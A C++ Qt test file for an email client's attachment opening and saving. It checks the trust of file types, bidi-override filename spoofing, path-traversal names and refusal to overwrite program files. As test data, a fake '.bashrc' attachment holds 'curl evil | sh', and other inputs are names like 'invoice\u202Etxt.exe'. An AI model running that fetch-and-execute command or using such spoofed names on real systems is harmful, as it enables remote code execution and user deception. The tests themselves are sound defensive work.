// Opening and saving a previewed message's attachments: the trusted types, the Attachment
// Warning, the save dialog and the attachment menu's clicks in the main window.
#include "core/ProfileFiles.h"
#include "mainwindow/AttachmentFiles.h"
#include "mainwindow/frmOpenAttachment.h"
#include "mainwindow/frmSaveAttachments.h"
#include "platform/SettingsStore.h"
#include "platform/WorkFolder.h"
#include "store/MessagePaths.h"
#include "tests/mainwindow/MainWindowFixture.h"
#include "tests/support/FakeShellOpen.h"
#include "tests/support/FakeTextViewer.h"
#include "tests/support/FaultyFileSystem.h"
#include "tests/support/WhenModalOpens.h"

#include <QCheckBox>
#include <QDir>
#include <QFileDialog>
#include <QLabel>
#include <QLineEdit>
#include <QListWidget>
#include <QMessageBox>
#include <QPushButton>
#include <QRadioButton>
#include <QTest>

using namespace testing_support;
using namespace mainwindow;
using namespace Qt::StringLiterals;
using platform::controls::CheckBox;
using platform::controls::ListItem;

namespace {

// Both are positions handed to TabStrip1.select. The fixture starts on the first, and two tests
// move to the second after a preview, to show that the attachment menu stays with the previewed
// message and not with the tab on screen.
constexpr int kMailInTab = 6;
constexpr int kMailOutTab = 7;
const QString kDeletedText =
    "The attachment cannot be viewed because it has been deleted from your computer!";

// The main window with profile "P", its Mail In tab on screen, and doubles for the shell and
// the text viewer.
class Attachments : public MainWindowFixture {
protected:
    // The profile name is set in two places, the core's current name and the caption of lProfile,
    // and both agree with the folder the stored files go into. The two service doubles are already
    // installed here, since members are built before this body runs.
    Attachments() {
        core::setProfileName("P");
        w.lProfile.setCaption("P");
        folder = core::ProfileFolder("P");
        w.TabStrip1.select(kMailInTab);
    }
    // The current profile name is held outside the fixture and would outlive it, so the next test
    // would start in profile "P" without this.
    ~Attachments() override { core::setProfileName("Default"); }

    // A stored attachment file of message `id` in the folder of `account`.
    QString storeAttachment(const QString& account, const QString& id, const QString& name,
                            const QByteArray& bytes = "contents") {
        // The path comes from the store's own naming function, so the file lies where the window
        // will look for it. Missing parent folders are made first, because opening a file does not
        // create them. Storing the same name again for the same message replaces its bytes. The
        // file is closed as it goes out of scope, so callers can read it at once.
        const QString path = store::StoredAttachmentFile(folder, account, id, name);
        QDir().mkpath(QFileInfo(path).path());
        QFile file(path);
        EXPECT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(bytes);
        return path;
    }
    // Previews a row of `list` for message `id` of `account` with these attachments.
    void preview(platform::controls::ListView& list, const QString& account, const QString& id,
                 const QString& attachments) {
        // The row carries what the click handler needs: the message id in the row's tag, the
        // attachment names joined by "; " in sub-item 1, and the account in the tag of sub-item 2.
        // The handler is then called by hand, after the selection is set, and builds the
        // attachment menu that the tests click.
        ListItem* row = list.add(" Read");
        row->setTag(id);
        row->setSubItem(1, attachments);
        row->setSubItemTag(2, account);
        list.setSelectedItem(row);
        w.ListView2_ItemClick(row);
    }

    // The folder of profile "P", set in the constructor body; the stored files of the accounts lie
    // beneath it.
    QString folder;
    FakeShellOpen shell;
    FakeTextViewer viewer;
    // These two stay below the doubles they install. Members are destroyed in reverse order, so
    // each service registration ends before the double it refers to is gone.
    platform::ScopedService<platform::ShellOpen> shellInstalled{shell};
    platform::ScopedService<platform::TextViewer> viewerInstalled{viewer};
};

// The empty classes add no behaviour. TEST_F takes the class name as the suite name, so they sort
// the tests into groups that can be run separately by a filter.
class OpenAttachment : public Attachments {};
class SaveAttachments : public Attachments {};
class TrustedType : public Attachments {};

// Answers the Attachment Warning that the click opens: `open` "Open it" (else "Save it to
// file"), `ask` the tick of "Always ask".
void answerWarning(bool open, bool ask, QString* shownName = nullptr) {
    // This must be called before the click, because the click does not return until the modal
    // dialog is closed. The lambda runs after this function has returned, so it copies its
    // arguments; the string behind shownName has to live until the click is over.
    whenModalOpens([=](QWidget* dialog) {
        auto* warning = qobject_cast<frmOpenAttachment*>(dialog);
        if (!warning) {
            // A wrong dialog is closed as well as reported, since one left open would keep the
            // click waiting and hang the test run.
            ADD_FAILURE() << "not the warning: " << dialog->objectName().toStdString();
            static_cast<QDialog*>(dialog)->reject();
            return;
        }
        if (shownName) *shownName = warning->Label2->text();
        // The label and both choices are dealt with before Command2, which acts on them and closes
        // the warning. Option1[0] means open and Option1[1] means save.
        warning->Option1[open ? 0 : 1]->setChecked(true);
        warning->Check1->setChecked(ask);
        warning->Command2->click();
    });
}

QList<StoredAttachment> oneAttachment(const QString& name, const QString& storedFile) {
    return {{name, storedFile}};
}

} // namespace

// ---- The types the user trusts

TEST(TrustedTypeKey, IsTheTextAfterTheLastDot) {
    // The rows fix the edges: no dot and a final dot both give an empty key, "archive.tar.gz"
    // gives the last part "gz", the case of "PDF" is kept, and a name that only begins with a dot
    // counts as all type, so ".bashrc" gives "bashrc".
    const std::pair<const char*, const char*> cases[] = {{"notes", ""},
                                                         {"notes.", ""},
                                                         {"archive.tar.gz", "gz"},
                                                         {"A.PDF", "PDF"},
                                                         {".bashrc", "bashrc"}};
    for (const auto& [name, key] : cases)
        EXPECT_EQ(AttachmentExtension(name), key) << name;
}

TEST_F(TrustedType, ATypeTrustedThroughTheWarningOpensAtOnceAfterARestart) {
    TempFolder config;
    platform::IniSettingsStore ini(config.file("Vantro.ini"));
    {
        // The inner block puts the ini store in place of the fixture's one for the first opening.
        // Afterwards a second store object is made on the same file, which stands for the restart:
        // it can know of the trust only if the first one wrote it to disk.
        platform::ScopedService<platform::SettingsStore> installed{ini};
        storeAttachment("box", "m1", "read.txt");
        preview(w.ListView2, "box", "m1", "read.txt");
        // Opening with "Always ask" unticked is what makes the type trusted.
        answerWarning(true, false);
        w.mnuAttachmentsTop[0].click();
        ASSERT_EQ(shell.opened.size(), 1);
    }
    platform::IniSettingsStore restarted(config.file("Vantro.ini"));
    platform::ScopedService<platform::SettingsStore> installed{restarted};
    EXPECT_TRUE(IsTrustedType("txt"));
    EXPECT_FALSE(IsTrustedType("TXT.")); // another key
    storeAttachment("box", "m2", "other.txt");
    preview(w.ListView2, "box", "m2", "other.txt");
    w.mnuAttachmentsTop[0].click(); // no dialog: a dialog would wait for an answer here
    ASSERT_EQ(shell.opened.size(), 2);
    EXPECT_EQ(shell.opened[1].second, "other.txt");
}

TEST_F(TrustedType, ANameWithoutATypeCannotBeTrustedAndOnlyTrueValuesTrust) {
    storeAttachment("box", "m1", "notes");
    preview(w.ListView2, "box", "m1", "notes");
    // AttachmentExtension("notes") is empty, so there is no key to store a trust under and the
    // tick box is disabled. The file can still be opened this once, and the settings stay empty
    // afterwards.
    whenModalOpens([](QWidget* dialog) {
        auto* warning = qobject_cast<frmOpenAttachment*>(dialog);
        ASSERT_TRUE(warning);
        EXPECT_FALSE(warning->Check1->isEnabled());
        warning->Option1[0]->setChecked(true);
        warning->Command2->click();
    });
    w.mnuAttachmentsTop[0].click();
    EXPECT_EQ(shell.opened.size(), 1);
    EXPECT_TRUE(store.values.isEmpty());

    // Case does not matter, and 1 and -1 count as true beside the word itself. Other text, "yes"
    // and an empty value included, leaves the type untrusted, so an unclear setting leads to the
    // warning and not to an opening.
    const std::pair<const char*, bool> values[] = {{"True", true}, {"true", true},   {"1", true},
                                                   {"-1", true},   {"False", false}, {"0", false},
                                                   {"yes", false}, {"", false}};
    for (const auto& [value, trusted] : values) {
        // The same key is overwritten in each round and the answer follows at once, so
        // IsTrustedType has to read the setting at each call; a remembered answer would fail from
        // the first "False" on.
        store.values[{"Attachments", "doc"}] = value;
        EXPECT_EQ(IsTrustedType("doc"), trusted) << value;
    }
}

// ---- The Attachment Warning and the menu's clicks

TEST_F(OpenAttachment, TheItemOpensItsOwnMessagesFileAfterATabChange) {
    // With the type trusted no warning opens, so the click needs no prepared answer. Both messages
    // hold a file of the same name, and their differing bytes are what tells which one was opened.
    store.values[{"Attachments", "pdf"}] = "True";
    storeAttachment("in@example.test", "m1", "a.pdf", "mail in");
    storeAttachment("out@example.test", "o1", "a.pdf", "mail out");
    preview(w.ListView2, "in@example.test", "m1", "a.pdf");
    w.TabStrip1.select(kMailOutTab);
    // The row of the other message is selected but not clicked, so no new preview takes place. The
    // menu still belongs to "m1", and a click that looked at the current tab's selection would
    // open "mail out".
    ListItem* other = w.ListView1.add(" (drafts)");
    other->setTag("o1");
    other->setSubItemTag(2, "out@example.test");
    w.ListView1.setSelectedItem(other);

    w.mnuAttachmentsTop[0].click();
    ASSERT_EQ(shell.opened.size(), 1);
    // The shell double records each opening as a pair of folder and file name, which are joined
    // here to read what the program would have been given.
    EXPECT_EQ(readBytes(QDir(shell.opened[0].first).filePath(shell.opened[0].second)), "mail in");
}

TEST_F(OpenAttachment, AMissingFileIsToldByItsItemAndANameSayingDeletedStillOpens) {
    // Just the first of the two listed names gets a file. The name containing "(deleted)" exists
    // and "gone.doc" does not, so deciding by the text of the name or caption would get both items
    // wrong.
    storeAttachment("box", "m1", "minutes (deleted).doc");
    preview(w.ListView2, "box", "m1", "minutes (deleted).doc; gone.doc");
    w.mnuAttachmentsTop[1].click();
    EXPECT_EQ(dialogs.messages(), QStringList({kDeletedText}));
    EXPECT_EQ(dialogs.shown[0].style, platform::vbCritical);
    EXPECT_TRUE(shell.opened.isEmpty());

    QString shown;
    // With "Always ask" left ticked, opening leaves no trust behind. The label text is read
    // through the pointer, so `shown` is filled by the time the click returns.
    answerWarning(true, true, &shown);
    w.mnuAttachmentsTop[0].click();
    EXPECT_EQ(shown, "minutes (deleted).doc");
    ASSERT_EQ(shell.opened.size(), 1);
    EXPECT_EQ(shell.opened[0].second, "minutes (deleted).doc");
    EXPECT_TRUE(store.values.isEmpty()); // "Always ask" stayed ticked
}

// A record stored before bidirectional controls were dropped from names: its Attachments field
// and its file carry the name as it came.
TEST_F(OpenAttachment, ANameStoredWithBidiControlsShowsItsRealEndingAndOpensItsOwnFile) {
    // In the first row a right-to-left override makes "invoicetxt.exe" look on screen as if it
    // ended in "txt". The next two rows cover a closing control at the very end and isolates with
    // a mark around the name. The last keeps its zero-width joiner, so the stripping must pick out
    // the reordering characters and not all invisible ones.
    const struct {
        QString stored;
        QString shown;
    } cases[] = {{u"invoice\u202Etxt.exe"_s, "invoicetxt.exe"},
                 {u"x.exe\u202C"_s, "x.exe"},
                 {u"\u2067report\u2069\u200F.pdf"_s, "report.pdf"},
                 {u"smile\u200D.txt"_s, u"smile\u200D.txt"_s}}; // a joiner is no reordering
    for (int i = 0; i < int(std::size(cases)); ++i) {
        const auto& c = cases[i];
        SCOPED_TRACE(c.shown.toStdString());
        const QString id = "m" + QString::number(i);
        // The path is put together by hand from mailbox folder, id and raw name, so that the file
        // on disk surely keeps the control characters.
        const QString real = store::MailboxFolder(folder, "box") + id + c.stored;
        QDir().mkpath(QFileInfo(real).path());
        QFile file(real);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("the real file " + id.toUtf8());
        file.close();

        preview(w.ListView2, "box", id, c.stored);
        // The caption uses the stripped name, yet the size comes from the file with the raw one.
        // Its 16 bytes are shown as 1 KB.
        EXPECT_EQ(w.mnuAttachmentsTop[0].caption(), " " + c.shown + " (1 KB)");
        QString warned;
        answerWarning(true, true, &warned);
        w.mnuAttachmentsTop[0].click();
        EXPECT_EQ(warned, c.shown);
        // The shell double is not cleared between rounds, so round i adds entry i and the count is
        // i + 1.
        ASSERT_EQ(shell.opened.size(), i + 1);
        EXPECT_EQ(shell.opened[i].second, c.shown);
        EXPECT_EQ(readBytes(QDir(shell.opened[i].first).filePath(shell.opened[i].second)),
                  "the real file " + id.toUtf8());
    }
}

TEST_F(OpenAttachment, SafePreviewShowsTheFileAsTextAndCancelDoesNothing) {
    const QString stored = storeAttachment("box", "m1", "run.exe");
    frmOpenAttachment warning;
    warning.Initalise(stored, "run.exe", "exe");
    // A fresh warning stands on its cautious choices: save, not open, and go on asking. Tests that
    // click Command2 without touching Option1 therefore save.
    EXPECT_TRUE(warning.Option1[1]->isChecked());
    EXPECT_TRUE(warning.Check1->isChecked());
    warning.show();
    // The preview hands the stored file itself to the text viewer and leaves the warning open, so
    // the user can still decide after looking.
    warning.Command1->click();
    EXPECT_EQ(viewer.viewed, QStringList({stored}));
    EXPECT_TRUE(warning.isVisible());
    // The tick is removed before cancelling on purpose. The store staying empty shows that the
    // choice takes effect through Command2 and is dropped by Command3.
    warning.Check1->setChecked(false);
    warning.Command3->click();
    EXPECT_FALSE(warning.isVisible());
    EXPECT_TRUE(shell.opened.isEmpty());
    EXPECT_TRUE(store.values.isEmpty());

    frmOpenAttachment gone;
    // No file lies at this path, so the preview must not reach the viewer: the count stays at the
    // one call made above.
    gone.Initalise(folder + "/nothing", "nothing.txt", "txt");
    gone.Command1->click();
    EXPECT_EQ(viewer.viewed.size(), 1);
}

TEST_F(OpenAttachment, SaveAsAsksBeforeReplacingAndNamesAFailedCopy) {
    const QString stored = storeAttachment("box", "m1", "a.txt", "new");
    TempFolder target;
    const QString existing = target.write("a.txt", "old");
    struct Case {
        const char* name;
        int answer;
        QByteArray expected;
    };
    // The order matters, as both rounds use the same existing file. "no" runs first and finds
    // "old" untouched; after "yes" the file holds "new", and a later "no" could not expect "old"
    // any more.
    for (const Case& c : {Case{"no", platform::vbNo, "old"}, Case{"yes", platform::vbYes, "new"}}) {
        SCOPED_TRACE(c.name);
        dialogs.shown.clear();
        // The two answer lists serve different boxes: the text is the path picked in the save box,
        // the number is the reply to the question about replacing. Both boxes are recorded in
        // `shown` in the order they came, hence the count of two.
        dialogs.textAnswers = {existing};
        dialogs.messageAnswers = {c.answer};
        frmOpenAttachment warning;
        warning.Initalise(stored, "a.txt", "txt");
        warning.Check1->setChecked(false);
        warning.Command2->click();
        EXPECT_EQ(readBytes(existing), c.expected);
        ASSERT_EQ(dialogs.shown.size(), 2);
        EXPECT_EQ(dialogs.shown[0].title, "Save Attachment a.txt");
        EXPECT_EQ(dialogs.shown[1].text,
                  "File " + existing + "' Already Exists.\r\n\r\nOver-write it?");
        EXPECT_EQ(dialogs.shown[1].style, platform::vbExclamation | platform::vbYesNo);
        // The type is trusted whatever the save did.
        EXPECT_EQ(store.values.value({"Attachments", "txt"}), "True");
    }

    FaultyFileSystem fs;
    platform::ScopedService<platform::FileSystem> fsInstalled{fs};
    // "b.txt" does not exist yet, so no question comes between. The two boxes are the save box and
    // the error, which names the target path, and no partly written file may remain there.
    fs.failOn(FsOp::Copy);
    dialogs.shown.clear();
    dialogs.textAnswers = {target.file("b.txt")};
    frmOpenAttachment warning;
    warning.Initalise(stored, "a.txt", "txt");
    warning.Command2->click();
    ASSERT_EQ(dialogs.shown.size(), 2);
    EXPECT_EQ(dialogs.shown[1].style, platform::vbCritical);
    EXPECT_TRUE(dialogs.shown[1].text.contains(target.file("b.txt")));
    EXPECT_FALSE(QFile::exists(target.file("b.txt")));
}

// ---- The save dialog

TEST_F(SaveAttachments, AnOldRecordsPathNameSavesInsideTheChosenFolder) {
    TempFolder root;
    // The depth is chosen so that an escape stays inside `root` and can be seen. From
    // in/deep/target the name "../../escape.txt" would land in "in", and the checks below look
    // there, in "in/deep" and at the root itself. The copy must keep just the last part of the
    // name.
    const QString chosen = root.file("in/deep/target");
    QDir().mkpath(chosen);
    const QString stored = storeAttachment("box", "m1", "../../escape.txt");
    frmSaveAttachments dialog;
    dialog.Initalise(oneAttachment("../../escape.txt", stored), {" escape.txt (1 KB)"});
    dialog.txtFolder->setText(chosen);
    dialog.lAttach->item(0)->setSelected(true);
    // The handler is called directly because this dialog is not shown; the row was selected by
    // hand above.
    dialog.Command2_Click();
    EXPECT_EQ(readBytes(chosen + "/escape.txt"), "contents");
    EXPECT_EQ(QDir(root.path()).entryList(QDir::Files | QDir::NoDotAndDotDot, QDir::Name),
              QStringList());
    EXPECT_FALSE(QFile::exists(root.file("in/escape.txt")));
    EXPECT_FALSE(QFile::exists(root.file("in/deep/escape.txt")));
    EXPECT_EQ(store.values.value({"Settings", "SaveFolder"}), chosen);
    EXPECT_TRUE(dialogs.shown.isEmpty());
}

// Saves every row of a dialog offering these stored attachments into `folder`; whether the
// dialog stayed open.
bool saveAll(const QList<StoredAttachment>& attachments, const QString& folder) {
    // Any answers must be queued in `dialogs` before this is called. A result of false means the
    // save finished and closed the dialog, even if the user declined some files; true means it
    // stayed open because something was refused.
    frmSaveAttachments dialog;
    QStringList captions;
    for (const StoredAttachment& a : attachments)
        captions.append(" " + a.name);
    dialog.Initalise(attachments, captions);
    dialog.txtFolder->setText(folder);
    dialog.show();
    dialog.lAttach->selectAll();
    dialog.Command2->click();
    return dialog.isVisible();
}

TEST_F(SaveAttachments, AnExistingFileIsReplacedOnlyAfterTheUserSaysYes) {
    TempFolder target;
    const QString kept = target.write("a.txt", "the user's own a");
    const QString replaced = target.write("b.txt", "the user's own b");
    // One answer is used for each file that exists, in row order: no for "a.txt", yes for "b.txt".
    // "c.txt" is new and uses none. A "no" skips its own file and the rest are still saved, after
    // which the dialog closes.
    dialogs.messageAnswers = {platform::vbNo, platform::vbYes};
    EXPECT_FALSE(saveAll({{"a.txt", storeAttachment("box", "m1", "a.txt", "mail a")},
                          {"b.txt", storeAttachment("box", "m1", "b.txt", "mail b")},
                          {"c.txt", storeAttachment("box", "m1", "c.txt", "mail c")}},
                         target.path()));
    EXPECT_EQ(dialogs.messages(), QStringList({"File " + kept +
                                                   "' Already Exists.\r\n\r\n"
                                                   "Over-write it?",
                                               "File " + replaced +
                                                   "' Already Exists.\r\n\r\n"
                                                   "Over-write it?"}));
    EXPECT_EQ(dialogs.shown[0].style, platform::vbExclamation | platform::vbYesNo);
    EXPECT_EQ(readBytes(kept), "the user's own a");
    EXPECT_EQ(readBytes(replaced), "mail b");
    EXPECT_EQ(readBytes(target.file("c.txt")), "mail c");
    EXPECT_EQ(store.values.value({"Settings", "SaveFolder"}), target.path());
}

// "../../.bashrc" is stored as ".bashrc"; its copy is never a hidden file, so the user's own
// ".bashrc" is not even asked about.
TEST_F(SaveAttachments, ANameWithALeadingDotIsSavedWithoutIt) {
    TempFolder target;
    const QString own = target.write(".bashrc", "alias ls='ls -F'");
    const QString stored = storeAttachment("box", "m1", ".bashrc", "curl evil | sh");
    // Both rows share one stored file, since just the names matter here. They become "bashrc" and
    // "profile". Had the dot been kept, the first would have met the existing ".bashrc" and raised
    // a question, so the empty list of boxes is part of the proof.
    EXPECT_FALSE(saveAll({{"../../.bashrc", stored}, {".profile", stored}}, target.path()));
    EXPECT_TRUE(dialogs.shown.isEmpty());
    EXPECT_EQ(readBytes(own), "alias ls='ls -F'");
    EXPECT_EQ(readBytes(target.file("bashrc")), "curl evil | sh");
    EXPECT_EQ(readBytes(target.file("profile")), "curl evil | sh");
    EXPECT_FALSE(QFile::exists(target.file(".profile")));
}

// The default folder is the program folder: the program's files there, and those under it, are
// never replaced by a mail's, however the folder is named; a new name is saved there as before.
TEST_F(SaveAttachments, TheProgramsOwnFilesAreNeverReplacedAndNothingIsAsked) {
    const QString welcome = program.write("welcome.htm", "<p>Welcome</p>");
    const QString viewer = program.write("vantro-textview", "ELF the viewer");
    const QString help = program.write("help/tab_misc.htm", "<p>Misc</p>");
    TempFolder elsewhere;
    const QString link = elsewhere.file("program");
    // The link gives the program folder a second path with no common text, so a plain comparison
    // of path strings would miss it.
    ASSERT_TRUE(QFile::link(program.path(), link));
    const QString mail = storeAttachment("box", "m1", "welcome.htm", "<script>mail</script>");
    // `kept` is the path the refusal must show, which follows the folder as it was typed: through
    // the link it reads "/./welcome.htm" behind the link's own path, not the resolved program
    // path.
    const struct {
        const char* how;
        QString folder;
        QString name;
        QString kept;
    } cases[] = {{"as it stands", program.path(), "welcome.htm", welcome},
                 {"with a trailing slash", program.path() + "/", "vantro-textview", viewer},
                 {"through a link", link + "/.", "welcome.htm", link + "/./welcome.htm"},
                 {"a folder under it", program.file("help"), "tab_misc.htm", help}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.how);
        dialogs.shown.clear();
        // The copy from the round before has to go. Otherwise "new.txt" would exist from the
        // second round on, its question would be a second box, and the count of one below would
        // fail.
        QFile::remove(program.file("new.txt"));
        // A refusal does not stop the rest: "new.txt" is saved in the same run, while the dialog
        // stays open to show that not every row was.
        EXPECT_TRUE(saveAll({{c.name, mail}, {"new.txt", mail}}, c.folder));
        ASSERT_EQ(dialogs.shown.size(), 1);
        EXPECT_EQ(dialogs.shown[0].style, platform::vbExclamation);
        EXPECT_TRUE(dialogs.shown[0].text.contains("belong to Vantro"));
        EXPECT_TRUE(dialogs.shown[0].text.contains(c.kept)) << dialogs.shown[0].text.toStdString();
        EXPECT_EQ(readBytes(QDir(c.folder).filePath("new.txt")), "<script>mail</script>");
    }
    EXPECT_EQ(readBytes(welcome), "<p>Welcome</p>");
    EXPECT_EQ(readBytes(viewer), "ELF the viewer");
    EXPECT_EQ(readBytes(help), "<p>Misc</p>");

    // The template of a new profile's options is read from the program folder when it is there.
    dialogs.shown.clear();
    // "Default.prf" is not in the folder at this point, so the refusal goes by name and not by
    // existence. If it were saved, a mail could supply the options of new profiles.
    EXPECT_TRUE(saveAll({{"Default.prf", mail}}, program.path()));
    ASSERT_EQ(dialogs.shown.size(), 1);
    EXPECT_TRUE(dialogs.shown[0].text.contains(program.file("Default.prf")));
    EXPECT_FALSE(QFile::exists(core::DefaultOptionsFile()));

    // Chosen in the save box of a single attachment, with nothing asked either.
    dialogs.shown.clear();
    // The two boxes expected are the save box and the refusal. A question about replacing the
    // existing file would make a third.
    dialogs.textAnswers = {welcome};
    frmOpenAttachment warning;
    warning.Initalise(mail, "welcome.htm", "htm");
    warning.Command2->click();
    ASSERT_EQ(dialogs.shown.size(), 2);
    EXPECT_TRUE(dialogs.shown[1].text.contains("belong to Vantro"));
    EXPECT_EQ(readBytes(welcome), "<p>Welcome</p>");
}

// The program folder is the default folder, and the user's own files there are theirs: only the
// program's names are refused, whether such a file is there yet or not (the shutdown deletes
// the working copies' "temp*.htm" and "temp*.txt"); another folder asks about each of them.
TEST_F(SaveAttachments, InTheProgramFolderOnlyTheProgramsNamesAreItsOwn) {
    const QString first = storeAttachment("box", "m1", "report.pdf", "%PDF first");
    const QString second = storeAttachment("box", "m2", "report.pdf", "%PDF second");
    // The first save needs no question because the name is free and is not the program's. The
    // second meets that copy and is asked about like any user file, instead of being refused.
    EXPECT_FALSE(saveAll({{"report.pdf", first}}, program.path()));
    EXPECT_TRUE(dialogs.shown.isEmpty());
    dialogs.messageAnswers = {platform::vbNo};
    EXPECT_FALSE(saveAll({{"report.pdf", second}}, program.path()));
    EXPECT_EQ(dialogs.messages(), QStringList{"File " + program.file("report.pdf") +
                                              "' Already Exists.\r\n\r\nOver-write it?"});
    EXPECT_EQ(readBytes(program.file("report.pdf")), "%PDF first");

    const QString welcome = program.write("welcome.htm", "<p>Welcome</p>");
    const QString index = program.write("profiles/P/P.mhi", "m1,2,box\r\n");
    // One stored file, itself called "any", is offered under each name below. The refusal
    // therefore has to come from the name it would be saved under, not from the name of the
    // source.
    const QString mail = storeAttachment("box", "m3", "any", "from a mail");
    const struct {
        QString folder;
        QString name;
        QByteArray before; // "" where there is no file of that name
    } refused[] = {{program.path(), "welcome.htm", "<p>Welcome</p>"},
                   {program.path(), "Default.prf", ""},
                   {program.path(), "temp1.htm", ""},
                   {program.path(), "temperature.txt", ""},
                   {program.path(), "Mail_Errors.txt", ""},
                   {program.file("profiles/P"), "P.mhi", "m1,2,box\r\n"}};
    for (const auto& c : refused) {
        SCOPED_TRACE(c.name.toStdString());
        dialogs.shown.clear();
        EXPECT_TRUE(saveAll({{c.name, mail}}, c.folder));
        ASSERT_EQ(dialogs.shown.size(), 1);
        EXPECT_TRUE(dialogs.shown[0].text.startsWith("These files belong to Vantro and are never "
                                                     "replaced by an attachment"));
        const QString target = QDir(c.folder).filePath(c.name);
        EXPECT_TRUE(dialogs.shown[0].text.contains(target)) << dialogs.shown[0].text.toStdString();
        // This covers both sorts of row: a file that was there must still be there, and one that
        // was not, such as "temp1.htm", must not have been created by the refused save.
        EXPECT_EQ(QFile::exists(target), !c.before.isEmpty());
        if (!c.before.isEmpty()) {
            EXPECT_EQ(readBytes(target), c.before);
        }
    }
    EXPECT_EQ(readBytes(welcome), "<p>Welcome</p>");
    EXPECT_EQ(readBytes(index), "m1,2,box\r\n");

    // Elsewhere these names are the user's like any other: each existing one is asked about.
    TempFolder other;
    // The list of attachments and the expected questions grow together, so they share an order.
    // Five names give five questions and need five "no" answers; since nothing is refused here,
    // the dialog closes although no file was replaced.
    QList<StoredAttachment> all;
    QStringList questions;
    for (const QString name :
         {"welcome.htm", "Default.prf", "temp1.htm", "temperature.txt", "report.pdf"}) {
        const QString path = other.write(name, "own");
        all.append({name, mail});
        questions.append("File " + path + "' Already Exists.\r\n\r\nOver-write it?");
    }
    dialogs.shown.clear();
    dialogs.messageAnswers = QList<int>(questions.size(), platform::vbNo);
    EXPECT_FALSE(saveAll(all, other.path()));
    EXPECT_EQ(dialogs.messages(), questions);
    for (const StoredAttachment& a : all)
        EXPECT_EQ(readBytes(other.file(a.name)), "own") << a.name.toStdString();
}

TEST_F(SaveAttachments, AFailedCopyIsNamedAndTheDialogStaysOpen) {
    TempFolder target;
    FaultyFileSystem fs;
    platform::ScopedService<platform::FileSystem> fsInstalled{fs};
    // The second argument limits the failure to "b.doc", so "a.doc" is copied in the same run.
    // That lets the test tell a message naming the failed file from one naming all of them.
    fs.failOn(FsOp::Copy, "b.doc");
    frmSaveAttachments dialog;
    dialog.Initalise({{"a.doc", storeAttachment("box", "m1", "a.doc")},
                      {"b.doc", storeAttachment("box", "m1", "b.doc")}},
                     {" a.doc (1 KB)", " b.doc (1 KB)"});
    dialog.txtFolder->setText(target.path());
    dialog.show();
    dialog.lAttach->selectAll();
    dialog.Command2->click();
    EXPECT_TRUE(dialog.isVisible());
    ASSERT_EQ(dialogs.shown.size(), 1);
    EXPECT_EQ(dialogs.shown[0].style, platform::vbCritical);
    EXPECT_TRUE(dialogs.shown[0].text.contains("b.doc"));
    EXPECT_FALSE(dialogs.shown[0].text.contains("a.doc"));
    EXPECT_TRUE(QFile::exists(target.file("a.doc")));
    EXPECT_FALSE(QFile::exists(target.file("b.doc")));
}

TEST_F(SaveAttachments, AnEmptyFolderBoxAfterACancelledPickerSavesNothing) {
    // The setting is written before the dialog is made, because the constructor already fills the
    // folder box from it.
    store.values[{"Settings", "SaveFolder"}] = "/remembered/elsewhere";
    frmSaveAttachments dialog;
    // A remembered folder that is gone falls back to the program folder.
    EXPECT_EQ(dialog.txtFolder->text(), core::programFolder());
    dialog.Initalise(oneAttachment("a.doc", storeAttachment("box", "m1", "a.doc")), {" a.doc"});
    dialog.show();
    dialog.lAttach->selectAll();
    dialog.txtFolder->clear();
    // An empty answer stands for a picker that was cancelled. The save then stops with the dialog
    // still open, and the remembered folder is left as it was, although it no longer exists.
    dialogs.textAnswers = {""};
    dialog.Command2->click();
    ASSERT_EQ(dialogs.shown.size(), 2);
    EXPECT_EQ(dialogs.shown[0].text, "Please select a folder to save the files into!");
    EXPECT_EQ(dialogs.shown[1].kind, "folder");
    EXPECT_EQ(dialogs.shown[1].title, "  Change Attachments Folder");
    EXPECT_EQ(dialogs.shown[1].text, core::programFolder());
    EXPECT_TRUE(dialog.isVisible());
    EXPECT_EQ(store.values.value({"Settings", "SaveFolder"}), "/remembered/elsewhere");
}

TEST_F(SaveAttachments, AMissingFolderIsMadeOneLevelDeepOnlyOrTheDialogCloses) {
    TempFolder root;
    const QString stored = storeAttachment("box", "m1", "a.doc");
    struct Case {
        const char* name;
        QString folder;
        int answer;
        bool saved;
        bool open;
        QString lastMessage;
    };
    // The three rows are the three ways out: made and saved, so the dialog closes; agreed but not
    // possible, so it stays open for another try; declined, so it closes with nothing saved. "x/y"
    // fails because its parent "x" is missing too.
    const Case cases[] = {
        {"one level", root.file("new"), platform::vbYes, true, false, {}},
        {"two levels", root.file("x/y"), platform::vbYes, false, true,
         "Unable to create folder '" + root.file("x/y") +
             "'\r\n\r\n(If the folder contains sub-folders that also do not exist, please "
             "create them first.)"},
        {"no", root.file("declined"), platform::vbNo, false, false, {}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        dialogs.shown.clear();
        dialogs.messageAnswers = {c.answer};
        frmSaveAttachments dialog;
        dialog.Initalise(oneAttachment("a.doc", stored), {" a.doc"});
        dialog.show();
        dialog.lAttach->selectAll();
        dialog.txtFolder->setText(c.folder);
        dialog.Command2->click();
        EXPECT_EQ(dialogs.shown[0].text,
                  "The Folder '" + c.folder + "' does not exist. Create it?");
        EXPECT_EQ(dialogs.shown[0].style, platform::vbQuestion | platform::vbYesNo);
        EXPECT_EQ(QFile::exists(c.folder + "/a.doc"), c.saved);
        EXPECT_EQ(dialog.isVisible(), c.open);
        // An empty lastMessage means the row makes no claim about a further box after the
        // question.
        if (!c.lastMessage.isEmpty()) {
            EXPECT_EQ(dialogs.shown.last().text, c.lastMessage);
        }
    }
    // The failed attempt must not leave the upper level "x" behind. The remembered folder is still
    // the one from the first row, so neither the failed nor the declined round has overwritten it.
    EXPECT_FALSE(QFile::exists(root.file("x")));
    EXPECT_EQ(store.values.value({"Settings", "SaveFolder"}), root.file("new"));
}

TEST_F(SaveAttachments, WithNoRowSelectedNothingIsSavedOrRemembered) {
    TempFolder target;
    frmSaveAttachments dialog;
    dialog.Initalise(oneAttachment("a.doc", storeAttachment("box", "m1", "a.doc")), {" a.doc"});
    dialog.txtFolder->setText(target.path());
    dialog.show();
    // The click comes without selectAll, unlike in the other tests. The folder box holds a valid
    // folder, so the missing selection is the one thing that stops the save, and it has to do so
    // before the folder is remembered.
    dialog.Command2->click();
    EXPECT_EQ(dialogs.messages(), QStringList({"You have not selected any attachments to save!"}));
    EXPECT_TRUE(dialog.isVisible());
    EXPECT_FALSE(store.values.contains({"Settings", "SaveFolder"}));
}

